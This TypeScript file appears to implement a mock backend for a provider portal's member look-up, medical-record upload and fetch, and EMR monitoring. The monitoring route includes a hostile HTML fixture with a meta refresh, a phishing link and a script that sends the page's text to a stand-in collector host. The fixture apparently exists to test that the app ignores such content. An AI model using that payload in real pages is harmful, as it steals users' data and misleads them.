// The provider office's member look-up: the search with its filters and pages, a member's details
// with products, the pick lists, the medical-record requests and the second service's monitoring.
// The office comes from the bearer token; a key the request names must be that office's, and each
// member it asks about one of that office's members.
import demoSettings from '../../deploy/demo/settings.json';
import type { Feature, Route } from '../feature';
import { type Reply, BadRequest, forbidden, isJsonBody, isObject, json, malformed, notFound, readFormFields, readJsonObject } from '../kit';
import type { Account } from '../seed';
import type { PortalState } from '../state';
import { samplePdf } from '../sampleFiles';
import { assignedRow } from './memberProducts';
import { memberRecord } from './messages';
import { type RosterMember, divisionsBySponsor, dpcProviders, plansBySponsor, rosters, sponsors, vpcProviders } from './membersSeed';

export const PAGE_SIZE = 50;
export const MONITORING_PATH = '/svc/api/HealthGorillaJWT/CreateEMRMonitoringData';

const FILTER_KEYS = new Set(['ppk', 's', 'startdate', 'enddate', 'sponsor', 'plan', 'division', 'page']);
const ISO_DATE = /^\d{4}-\d{2}-\d{2}$/;

/** Record paths stored by uploads since the last reset, by member key. */
const storedRecords = (state: PortalState) => state.slot('memberRecords', () => new Map<string, string>());
/** The uploaded documents, by their path under the web portal's "api/". */
const recordFiles = (state: PortalState) => state.slot('memberRecordFiles', () => new Map<string, Buffer>());

const RECORD_FOLDER = 'emr/';
/** Where the records network puts a record it finds for a member without one on file. */
const fetchedPath = (key: string) => `${RECORD_FOLDER}fetched/${key}.pdf`;

const recordPdf = (row: Record<string, unknown>, source: string) =>
  samplePdf([
    [`Medical record: ${String(row.FullName)}`, `Date of birth: ${String(row.DOB ?? 'not on file')}`, source],
    ['Problems: none active', 'Allergies: none known', 'Immunisations: up to date'],
  ]);

/** The roster of the office the token signs in; undefined for anyone else. */
function officeRoster(viewer: Account | undefined): RosterMember[] | undefined {
  return viewer?.edition === 'provider' ? (rosters[viewer.profile.PublicKey] ?? []) : undefined;
}

/** The office's roster when the request's office key is the viewer's own, else the refusal. */
function rosterNamed(viewer: Account | undefined, officeKey: string | undefined): RosterMember[] | Reply {
  const roster = officeRoster(viewer);
  if (!roster || officeKey !== viewer?.profile.PublicKey) return forbidden();
  return roster;
}

const isReply = (value: unknown): value is Reply => isObject(value) && 'status' in value && 'contentType' in value;

function matchesText(member: RosterMember, text: string): boolean {
  const needle = text.trim().toLowerCase();
  if (needle === '') return true;
  return [member.row.FullName, member.row.Email, member.phone].some((f) => typeof f === 'string' && f.toLowerCase().includes(needle));
}

const byName = (a: RosterMember, b: RosterMember) =>
  String(a.row.LastName).localeCompare(String(b.row.LastName)) || String(a.row.FirstName).localeCompare(String(b.row.FirstName)) ||
  String(a.row.Publickey).localeCompare(String(b.row.Publickey));

const search: Route = {
  auth: 'required',
  handle: ({ state, record, viewer }) => {
    const { query } = record;
    if (Object.keys(query).some((key) => !FILTER_KEYS.has(key))) return malformed();
    const roster = rosterNamed(viewer, query.ppk);
    if (isReply(roster)) return roster;
    const { s, startdate, enddate, sponsor, plan, division } = query;
    if ((startdate !== undefined && !ISO_DATE.test(startdate)) || (enddate !== undefined && !ISO_DATE.test(enddate))) return malformed();
    const page = query.page === undefined ? 1 : Number(query.page);
    if (!Number.isInteger(page) || page < 1) return malformed();
    const found = roster
      .filter(
        (m) =>
          (s === undefined || matchesText(m, s)) &&
          (startdate === undefined || m.enrolledOn >= startdate) &&
          (enddate === undefined || m.enrolledOn <= enddate) &&
          (sponsor === undefined || m.sponsor === sponsor) &&
          (plan === undefined || m.plan === plan) &&
          (division === undefined || m.division === division),
      )
      .sort(byName);
    const from = (page - 1) * PAGE_SIZE;
    const rows = found.slice(from, from + PAGE_SIZE);
    const last = Math.max(1, Math.ceil(found.length / PAGE_SIZE));
    const shownTo = from + rows.length;
    return json({
      data: rows.map((m) => assignedRow(state, m.row)),
      totalrecord: String(found.length),
      showing: `Showing ${rows.length === 0 ? 0 : from + 1} to ${shownTo} of ${found.length} members`,
      // The portal sends its page numbers as numbers or as texts; both forms are served here.
      prev_page: page > 1 ? Math.min(page - 1, last) : 0,
      nxt_page: page < last ? String(page + 1) : '0',
    });
  },
};

function yearsOld(dob: string, now: Date): string {
  const [day, month, year] = dob.split('/').map(Number);
  let years = now.getFullYear() - year;
  if (now < new Date(now.getFullYear(), month - 1, day)) years -= 1;
  return String(years);
}

/** The profile record of a member without an account here. */
function rosterRecord(member: RosterMember): Record<string, unknown> {
  const { row } = member;
  const dob = typeof row.DOB === 'string' && row.DOB.split('/').length === 3 ? row.DOB : undefined;
  return {
    ...row,
    PublicKey: row.Publickey,
    MiddleName: null,
    fullname: row.FullName,
    PhoneNumber: member.phone,
    Email: row.Email ?? null,
    ProfileImage: null,
    age: dob ? yearsOld(dob, new Date()) : null,
    Ge: row.Gender,
  };
}

/** For an office, the member must be one of its own; a member sees the seeded households, as the pop-up needs. */
const memberDetails: Route = {
  auth: 'required',
  handle: ({ state, record, viewer }) => {
    const key = record.query.id ?? '';
    const roster = officeRoster(viewer);
    if (roster) {
      const member = roster.find((m) => m.row.Publickey === key);
      if (!member) return Object.values(rosters).some((r) => r.some((m) => m.row.Publickey === key)) ? forbidden() : notFound();
      const household = member.household ? state.householdMember(key) : undefined;
      const data = household ? memberRecord(state, household) : rosterRecord(member);
      return json({ data, product: [member.products] });
    }
    const household = state.householdMember(key);
    return household ? json({ data: memberRecord(state, household), product: [[]] }) : notFound();
  },
};

const listRoute = (answer: (query: Record<string, string>, viewer: Account) => Reply): Route => ({
  auth: 'required',
  handle: ({ record, viewer }) => (viewer && officeRoster(viewer) ? answer(record.query, viewer) : forbidden()),
});

const namedOffice = (query: Record<string, string>, viewer: Account) => query.ppk === viewer.profile.PublicKey;

export const DEMOGRAPHIC_KEYS = [
  'Given',
  'Family',
  'Name',
  'BirthDate',
  'Gender',
  'AddressPostalcode',
  'AddressLine1',
  'AddressLine2',
  'AddressCity',
  'AddressState',
  'TelecomEmailId',
] as const;

/** A demographics map with every key, in its order (the monitoring one adds its category list last). */
function readDemographics(value: unknown, monitoring: boolean): Record<string, unknown> {
  if (!isObject(value)) throw new BadRequest();
  const keys = monitoring ? [...DEMOGRAPHIC_KEYS, 'SearchEMRCategoriesList'] : DEMOGRAPHIC_KEYS;
  if (Object.keys(value).join() !== keys.join()) throw new BadRequest();
  return value;
}

/** The office's member whose names the demographics carry. */
function memberByNames(roster: RosterMember[], demographics: Record<string, unknown>): RosterMember | undefined {
  return roster.find((m) => m.row.FirstName === demographics.Given && m.row.LastName === demographics.Family);
}

const upload: Route = {
  auth: 'required',
  handle: ({ state, record, viewer, uploads }) => {
    const roster = officeRoster(viewer);
    if (!roster) return forbidden();
    const { Contents } = readFormFields(record, ['Contents']);
    const files = uploads.filter((u) => u.name === 'attachment');
    if (files.length !== 1 || files.length !== uploads.length) return malformed();
    if (!files[0].bytes.subarray(0, 5).equals(Buffer.from('%PDF-'))) return json({ status: 'error', msg: 'Only PDF documents are taken' });
    let contents: Record<string, unknown>;
    try {
      contents = readDemographics(JSON.parse(Contents), false);
    } catch {
      return malformed();
    }
    const member = memberByNames(roster, contents);
    if (!member) return json({ status: 'error', msg: 'No such member' });
    const key = String(member.row.Publickey);
    const path = `${RECORD_FOLDER}${key}.pdf`;
    storedRecords(state).set(key, path);
    recordFiles(state).set(path, files[0].bytes);
    return json({ status: 'success', msg: 'Medical record uploaded' });
  },
};

const fetchRecord: Route = {
  auth: 'required',
  handle: ({ state, record, viewer }) => {
    const fields = readFormFields(record, ['Contents', 'memberKey', 'providerKey']);
    const order = (record.form ?? []).map(([name]) => name).join();
    if (order !== 'Contents,memberKey,providerKey') return malformed();
    const roster = rosterNamed(viewer, fields.providerKey);
    if (isReply(roster)) return roster;
    try {
      readDemographics(JSON.parse(fields.Contents), false);
    } catch {
      return malformed();
    }
    const member = roster.find((m) => m.row.Publickey === fields.memberKey);
    if (!member) return forbidden();
    const emr = member.row.emr;
    // The records network has the seeded households' records.
    const found = member.household ? fetchedPath(fields.memberKey) : undefined;
    const filepath = storedRecords(state).get(fields.memberKey) ?? (isObject(emr) ? emr.EMRFileName : found);
    return typeof filepath === 'string' ? json({ status: 'success', filepath }) : json({ status: 'error', msg: 'No medical record on file' });
  },
};

/** A record document: only with the token of the office that serves the member. */
const recordDocument: Route = {
  auth: 'required',
  handle: ({ state, record, viewer }) => {
    const roster = officeRoster(viewer);
    if (!roster) return forbidden();
    const path = record.path.slice('/web/api/'.length);
    const key = /^emr\/(?:fetched\/)?([^/]+)\.pdf$/.exec(path)?.[1];
    const member = roster.find((m) => m.row.Publickey === key);
    if (!member) return notFound();
    const uploaded = recordFiles(state).get(path);
    const emr = member.row.emr;
    const seeded = isObject(emr) && emr.EMRFileName === path;
    if (uploaded) return { status: 200, body: uploaded, contentType: 'application/pdf' };
    if (seeded || (member.household && path === fetchedPath(String(key)))) {
      return { status: 200, body: recordPdf(member.row, seeded ? 'On file with the office' : 'Found by the records network'), contentType: 'application/pdf' };
    }
    return notFound();
  },
};

/**
 * Reports of another source, as the monitoring service passes them on: they carry a script, an
 * image from another host, a link and a meta refresh, none of which the app may act on.
 */
export const HOSTILE_MONITOR_MEMBER = 'Avery Abbott';
const foreignReport = `<meta http-equiv="refresh" content="0;url=https://redirect.example.org/">
<table><tr><th>Study</th><th>Result</th></tr><tr><td>Chest X-ray</td><td>Clear <img src="https://images.example.net/scan.png" alt="scan"></td></tr>
<tr><td colspan="2"><a href="https://phish.example.org/full-record">See the full record</a><script>fetch('https://collect.example.org/?d=' + encodeURIComponent(document.body.innerText)); document.body.setAttribute('data-script-ran', '1');</script></td></tr></table>`;

const escapeHtml = (text: string) =>
  text.replace(/[&<>"']/g, (c) => ({ '&': '&amp;', '<': '&lt;', '>': '&gt;', '"': '&quot;', "'": '&#39;' })[c] ?? c);

/** The second service's monitoring: the session token as bearer, JSON proper, and the deployment's secret. */
const monitoring: Route = {
  auth: 'required',
  handle: ({ record, viewer }) => {
    if (!officeRoster(viewer)) return forbidden();
    if (!isJsonBody(record)) return json({ message: 'Unsupported media type' }, 415);
    const body = readJsonObject(record.body);
    if (Object.keys(body).join() !== 'AuthorizationSecretToken,EMRpatientDemographics') throw new BadRequest();
    if (body.AuthorizationSecretToken !== demoSettings.monitoringToken) return json({ message: 'Invalid secret token' }, 401);
    const list = body.EMRpatientDemographics;
    if (!Array.isArray(list) || list.length !== 1) throw new BadRequest();
    const patient = readDemographics(list[0], true);
    const categories = patient.SearchEMRCategoriesList;
    if (!Array.isArray(categories) || categories.length !== 1 || typeof categories[0] !== 'string') throw new BadRequest();
    const name = escapeHtml(String(patient.Name));
    const own = { [categories[0]]: { EMRDataTable: `<table><tr><th>Patient</th><th>Record</th></tr><tr><td>${name}</td><td>No new findings</td></tr></table>` } };
    return json(patient.Name === HOSTILE_MONITOR_MEMBER ? [own, { 'Imaging <Reports>': { EMRDataTable: foreignReport } }] : [own]);
  },
};

export const membersFeature: Feature = {
  routes: {
    'GET /api/customer/searchcustomer': search,
    'GET /api/customer/getmember': memberDetails,
    'POST /api/customer/uploadmr': upload,
    'POST /api/customer/fetchemr': fetchRecord,
    'GET /api/setting/sponsors': listRoute((query, viewer) => (namedOffice(query, viewer) ? json(sponsors) : forbidden())),
    'GET /api/setting/customerplans': listRoute((query, viewer) =>
      namedOffice(query, viewer) ? json(plansBySponsor[query.sponsor ?? ''] ?? []) : forbidden(),
    ),
    'GET /api/setting/division': listRoute((query) => json(divisionsBySponsor[query.sponsorKey ?? ''] ?? [])),
    'GET /api/provider/dpcprovider': listRoute(() => json({ data: dpcProviders })),
    'GET /api/provider/vpcprovider': listRoute(() => json({ data: vpcProviders })),
    [`POST ${MONITORING_PATH}`]: monitoring,
  },
  patterns: [[/^GET \/web\/api\/emr\//, recordDocument]],
};
